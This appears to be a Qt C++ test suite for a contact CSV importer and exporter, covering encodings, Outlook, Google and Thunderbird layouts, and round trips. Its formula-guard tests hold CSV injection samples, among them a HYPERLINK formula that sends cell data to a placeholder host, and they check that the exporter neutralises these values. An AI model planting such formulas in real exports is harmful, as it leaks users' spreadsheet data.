#include "CsvReader.h"
#include "CsvWriter.h"
#include "SpreadsheetText.h"
#include "UserError.h"

#include <QStringEncoder>
#include <QTest>

using namespace Qt::StringLiterals;

Q_DECLARE_METATYPE(Contact)

namespace {

// Encodes with a byte-order mark in front, the only sign of the byte order in these bytes.
// Returning the encoder's result converts it to a QByteArray while the encoder still exists.
QByteArray utf16(const QString& text, bool littleEndian)
{
    QStringEncoder encoder(littleEndian ? QStringEncoder::Utf16LE : QStringEncoder::Utf16BE,
                           QStringEncoder::Flag::WriteBom);
    return encoder.encode(text);
}

// Stands in for Windows-1252, which agrees with Latin-1 for letters such as ü and ß. Text for this
// helper must stay within that shared range: the euro sign, for one, would become a question mark.
QByteArray latin1(const QString& text)
{
    return text.toLatin1();
}

// The info cell holds quotes, a semicolon and a line break, the three things that force CSV
// quoting.
const Contact Sample{u"Jürgen Müßig"_s, u"0170 1 (mobil); 030 2 (privat)"_s,
                     u"Königsallee 1, 40212 Düsseldorf"_s, u"24.12.1980"_s,
                     u"E-Mail: j@m.de\r\n\"Zitat\"; mit Semikolon"_s};

} // namespace

class TestCsv : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void writer_data();
    void writer();
    void reader_data();
    void reader();
    void unknownLayout_data();
    void unknownLayout();
    void roundTrip_data();
    void roundTrip();
    void formulaGuard_data();
    void formulaGuard();
    void derivedColumnsGuarded();
};

void TestCsv::writer_data()
{
    QTest::addColumn<CsvWriter::Encoding>("encoding");
    QTest::addColumn<QByteArray>("expected");

    const QString text =
        u"\"Name\";\"Telefon\";\"Adresse\";\"Geburtstag\";\"info\";\"Vorname\";\"Nachname\";"
        "\"Straße\";\"PLZ\";\"Ort\";\"Land\";\"E-Mail\"\r\n"
        "\"Jürgen Müßig\";\"0170 1 (mobil); 030 2 (privat)\";\"Königsallee 1, 40212 "
        "Düsseldorf\";\"24.12.1980\";\"E-Mail: j@m.de\r\n\"\"Zitat\"\"; mit "
        "Semikolon\";\"Jürgen\";\"Müßig\";\"Königsallee 1\";\"40212\";\"Düsseldorf\";\"\";"
        "\"j@m.de\"\r\n"_s;
    QTest::newRow("Windows-1252") << CsvWriter::Encoding::Windows1252 << latin1(text);
    QTest::newRow("UTF-8 with BOM")
        << CsvWriter::Encoding::Utf8WithBom << QByteArray("\xEF\xBB\xBF" + text.toUtf8());
}

void TestCsv::writer()
{
    QFETCH(CsvWriter::Encoding, encoding);
    QFETCH(QByteArray, expected);

    QCOMPARE(CsvWriter(encoding).write({Sample}), expected);
}

void TestCsv::reader_data()
{
    QTest::addColumn<QByteArray>("file");
    QTest::addColumn<CsvReader::Layout>("layout");
    QTest::addColumn<Contact>("expected");

    // The header is unquoted and the row quoted, so both forms are read in one file. The quoted
    // line break must not end the row.
    const QString own = u"Name;Telefon;Adresse;Geburtstag;info\r\n\"Jürgen\";\"1\";\"Weg "
                        "1\";\"24.12.\";\"a\r\nb\"\r\n"_s;
    const Contact ownContact{u"Jürgen"_s, u"1"_s, u"Weg 1"_s, u"24.12."_s, u"a\r\nb"_s};
    QTest::newRow("own, Windows-1252") << latin1(own) << CsvReader::Layout::Ordalis << ownContact;
    QTest::newRow("own, UTF-8") << own.toUtf8() << CsvReader::Layout::Ordalis << ownContact;
    QTest::newRow("own, UTF-16LE") << utf16(own, true) << CsvReader::Layout::Ordalis << ownContact;
    QTest::newRow("own, UTF-16BE") << utf16(own, false) << CsvReader::Layout::Ordalis << ownContact;
    // U+D800 is stored as 00 D8 in little-endian order. The lengths are explicit because both
    // literals contain a NUL. The reader must replace just this unit with U+FFFD and go on with
    // "ürgen".
    QByteArray loneSurrogate = utf16(own, true);
    // The J of the name as half of a surrogate pair.
    loneSurrogate.replace(QByteArray("J\0", 2), QByteArray("\0\xD8", 2));
    Contact replaced = ownContact;
    replaced.name = u"\uFFFDürgen"_s;
    QTest::newRow("UTF-16 with a lone surrogate")
        << loneSurrogate << CsvReader::Layout::Ordalis << replaced;
    // Replacing all semicolons works because the text uses them only as separators.
    QString tabs = own;
    tabs.replace(u';', u'\t');
    QTest::newRow("own, tabs") << tabs.toUtf8() << CsvReader::Layout::Ordalis << ownContact;

    // The salutation becomes part of the name, Deutschland is dropped, and 3.4.1975 is padded to
    // 03.04.1975. E-mail and company turn into labelled info lines ahead of the notes, whose bare
    // LF becomes CR LF.
    QTest::newRow("Outlook German")
        << latin1(u"\"Anrede\";\"Vorname\";\"Weitere Vornamen\";\"Nachname\";\"Firma\";\"Straße "
                  "privat\";\"Ort privat\";\"Postleitzahl privat\";\"Land/Region "
                  "privat\";\"Telefon (privat)\";\"Mobiltelefon\";\"Geburtstag\";\"E-Mail-"
                  "Adresse\";\"Notizen\"\r\n\"Frau\";\"Erika\";\"\";\"Müller\";\"Müller "
                  "AG\";\"Gartenweg 3\";\"München\";\"80331\";\"Deutschland\";\"089 1\";\"0170 "
                  "2\";\"3.4.1975\";\"e@m.de\";\"Zeile 1\nZeile 2\"\r\n"_s)
        << CsvReader::Layout::Outlook
        << Contact{u"Frau Erika Müller"_s, u"089 1 (privat); 0170 2 (mobil)"_s,
                   u"Gartenweg 3, 80331 München"_s, u"03.04.1975"_s,
                   u"E-Mail: e@m.de\r\nFirma: Müller AG\r\nZeile 1\r\nZeile 2"_s};
    // Commas separate the fields here, and the date is month first: 12/24/1980 becomes 24.12.1980.
    // The empty home number leaves no entry behind.
    QTest::newRow("Outlook English")
        << "First Name,Last Name,Business Phone,Home Phone,Mobile Phone,E-mail Address,Home "
           "Street,Home City,Home Postal Code,Home Country,Birthday,Notes\r\nJohn,Doe,555 1,,555 "
           "3,j@d.com,1 Main St,Springfield,12345,USA,12/24/1980,hi\r\n"_ba
        << CsvReader::Layout::Outlook
        << Contact{u"John Doe"_s, u"555 1 (dienstlich); 555 3 (mobil)"_s,
                   u"1 Main St, 12345 Springfield, USA"_s, u"24.12.1980"_s,
                   u"E-Mail: j@d.com\r\nhi"_s};
    // 0.0.00 means that no birthday was entered, so the cell stays empty instead of keeping the
    // text.
    QTest::newRow("Outlook no birthday")
        << latin1(u"Vorname;Nachname;Geburtstag\r\nAnna;Schmidt;0.0.00\r\n"_s)
        << CsvReader::Layout::Outlook << Contact{u"Anna Schmidt"_s, {}, {}, {}, {}};
    // " ::: " packs several values into one field. "0170 1 ::: 0170 2" therefore becomes two
    // numbers, both labelled mobil from the one type column. The line break in the formatted
    // address turns into a comma and a blank.
    QTest::newRow("Google")
        << "Name,Given Name,Family Name,Birthday,Notes,E-mail 1 - Type,E-mail 1 - Value,Phone 1 - "
           "Type,Phone 1 - Value,Phone 2 - Type,Phone 2 - Value,Address 1 - Type,Address 1 - "
           "Formatted\r\nMax Mustermann,Max,Mustermann,--12-24,Notiz,* Home,a@b.de ::: "
           "c@d.de,Mobile,0170 1 ::: 0170 2,Work Fax,030 9,Home,\"Weg 1\n10115 Berlin\"\r\n"_ba
        << CsvReader::Layout::Google
        << Contact{u"Max Mustermann"_s, u"0170 1 (mobil); 0170 2 (mobil); 030 9 (Fax dienstlich)"_s,
                   u"Weg 1, 10115 Berlin"_s, u"24.12."_s,
                   u"E-Mail: a@b.de\r\nE-Mail: c@d.de\r\nNotiz"_s};
    // The display name "Max M." is preferred to first and last name. The birthday is put together
    // from three columns: 1970, 2 and 28 give 28.02.1970.
    QTest::newRow("Thunderbird")
        << "First Name,Last Name,Display Name,Primary Email,Work Phone,Home Phone,Mobile "
           "Number,Home Address,Home City,Home ZipCode,Birth Year,Birth Month,Birth "
           "Day,Notes\r\nMax,M,Max M.,m@x.de,1,2,3,Weg 1,Ulm,89073,1970,2,28,\r\n"_ba
        << CsvReader::Layout::Thunderbird
        << Contact{u"Max M."_s, u"1 (dienstlich); 2 (privat); 3 (mobil)"_s, u"Weg 1, 89073 Ulm"_s,
                   u"28.02.1970"_s, u"E-Mail: m@x.de"_s};
}

void TestCsv::reader()
{
    QFETCH(QByteArray, file);
    QFETCH(CsvReader::Layout, layout);
    QFETCH(Contact, expected);

    const CsvReader::Result result = CsvReader::read(file, u"liste.csv"_s);
    QCOMPARE(result.layout, layout);
    // Must come before constFirst(), which needs a non-empty list.
    QCOMPARE(result.contacts.size(), 1);
    const Contact& contact = result.contacts.constFirst();
    QCOMPARE(contact.name, expected.name);
    QCOMPARE(contact.telefon, expected.telefon);
    QCOMPARE(contact.adresse, expected.adresse);
    QCOMPARE(contact.geburtstag, expected.geburtstag);
    QCOMPARE(contact.info, expected.info);
}

void TestCsv::unknownLayout_data()
{
    QTest::addColumn<QByteArray>("file");

    QTest::newRow("other columns") << "Artikel;Preis\r\nBrot;2,50\r\n"_ba;
    QTest::newRow("empty") << QByteArray();
    // The length of 7 is given because the data starts with a NUL byte.
    QTest::newRow("binary") << QByteArray("\x00\x01\x02\xFF\xFE\x00\x80", 7);
}

void TestCsv::unknownLayout()
{
    QFETCH(QByteArray, file);

    try {
        CsvReader::read(file, u"preise.csv"_s);
        QFAIL("no error");
    } catch (const UserError& error) {
        QVERIFY2(error.text().startsWith(u"„preise.csv“"_s), qPrintable(error.text()));
    }
}

void TestCsv::roundTrip_data()
{
    QTest::addColumn<CsvWriter::Encoding>("encoding");
    QTest::addColumn<Contact>("contact");

    const Contact awkward{u"A \"B\" C"_s, u"1;2,3"_s, u"x\ny\rz"_s, u" "_s, u"\t|\\\r\n"_s};
    QTest::newRow("Windows-1252") << CsvWriter::Encoding::Windows1252 << Sample;
    QTest::newRow("UTF-8") << CsvWriter::Encoding::Utf8WithBom << Sample;
    QTest::newRow("awkward, Windows-1252") << CsvWriter::Encoding::Windows1252 << awkward;
    QTest::newRow("beyond Windows-1252, UTF-8")
        << CsvWriter::Encoding::Utf8WithBom << Contact{u"Łukasz 😀"_s, {}, {}, {}, u"Ω"_s};
    QTest::newRow("would-be formulas and apostrophes")
        << CsvWriter::Encoding::Windows1252
        << Contact{u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s, u"+49 30 1234567"_s,
                   u"'=1+1"_s, u"'"_s, u"'Hallo\r\n=2"_s};
    QTest::newRow("apostrophes before would-be formulas")
        << CsvWriter::Encoding::Utf8WithBom
        << Contact{u"''+A1"_s, u"\t-1"_s, u" @x"_s, u"''"_s, u"\r\n- Notiz"_s};
    // After the file's own byte-order mark, one that starts a field is text.
    QTest::newRow("fields starting with U+FEFF, UTF-8")
        << CsvWriter::Encoding::Utf8WithBom
        << Contact{u"\uFEFFAnna"_s, u"\uFEFF\uFEFF1"_s, {}, {}, u"\uFEFF"_s};
}

void TestCsv::roundTrip()
{
    QFETCH(CsvWriter::Encoding, encoding);
    QFETCH(Contact, contact);

    // The contact is written twice and the second copy compared. If a quote or line break ended a
    // field or row too early, the count or the second row would be wrong.
    const CsvReader::Result result =
        CsvReader::read(CsvWriter(encoding).write({contact, contact}), u"x.csv"_s);
    QCOMPARE(result.layout, CsvReader::Layout::Ordalis);
    QCOMPARE(result.contacts.size(), 2);
    QCOMPARE(result.contacts.constLast().name, contact.name);
    QCOMPARE(result.contacts.constLast().telefon, contact.telefon);
    QCOMPARE(result.contacts.constLast().adresse, contact.adresse);
    QCOMPARE(result.contacts.constLast().geburtstag, contact.geburtstag);
    QCOMPARE(result.contacts.constLast().info, contact.info);
}

void TestCsv::formulaGuard_data()
{
    QTest::addColumn<QString>("field");
    QTest::addColumn<QString>("written");

    auto guarded = [](const QString& field) -> QString { return u'\'' + field; };
    const QStringList formulas = {
        u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s,
        u"=1+1"_s,
        u"+1+A1"_s,
        u"-A1"_s,
        u"@SUM(A1:A2)"_s,
        u"\t=1+1"_s,
        u"\tkein Zeichen"_s,
        u"\r\nZeile"_s,
        u"\nZeile"_s,
        u"  =1+1"_s,
        u"\u00A0=1+1"_s,
        u"- Notiz"_s,
        u"-"_s,
        u"+49 30 1234567 (mobil)"_s,
        u"+49 30 1234567; 030 2"_s,
        u"\uFF1D1+1"_s,
        u"'=1+1"_s,
        u"''+A1"_s,
        u"'\t"_s,
    };
    for (const QString& field : formulas)
        QTest::addRow("guarded: %s", qPrintable(field)) << field << guarded(field);
    const QStringList plain = {
        u"+49 30 1234567"_s,
        u"-5"_s,
        u"+49 (30) 123-45"_s,
        u"+49/30/123.45"_s,
        u" +49 30 1"_s,
        u"+(0)30 1"_s,
        u"24.12.1980"_s,
        u"030 1234567"_s,
        u"Müller"_s,
        u"a=b"_s,
        u"'Hallo"_s,
        u"'"_s,
        u"O'Neill"_s,
        u""_s,
        u" "_s,
        u"1+1"_s,
    };
    for (const QString& field : plain)
        QTest::addRow("as it is: %s", qPrintable(field)) << field << field;
}

// A spreadsheet takes no exported field for a formula; a telephone number
// or a date still reads as written.
void TestCsv::formulaGuard()
{
    QFETCH(QString, field);
    QFETCH(QString, written);

    const QByteArray bytes =
        CsvWriter(CsvWriter::Encoding::Utf8WithBom).write({Contact{{}, {}, {}, {}, field}});
    const QList<QStringList> rows = CsvReader::rows(CsvReader::decode(bytes), u';');
    QCOMPARE(rows.size(), 2);
    QCOMPARE(rows[1].value(CsvWriter::header().indexOf(u"info"_s)), written);
    QCOMPARE(SpreadsheetText::unguarded(written), field);
}

// The columns derived for a mail merge are guarded as well: a name that
// starts with a tab gives a family name "=1+1".
void TestCsv::derivedColumnsGuarded()
{
    const QStringList fields =
        CsvWriter::fields({u"\t=1+1"_s, {}, u"=A1, 10115 =B1"_s, {}, u"Notiz\r\n=D1@example.de"_s});
    QCOMPARE(fields.size(), CsvWriter::header().size());
    for (const QString& field : fields)
        QVERIFY2(!SpreadsheetText::readsAsFormula(field), qPrintable(field));
    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"Nachname"_s)), u"'=1+1"_s);
    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"Ort"_s)), u"'=B1"_s);
    QCOMPARE(fields.at(CsvWriter::header().indexOf(u"E-Mail"_s)), u"'=D1@example.de"_s);
}

QTEST_GUILESS_MAIN(TestCsv)
#include "tst_csv.moc"
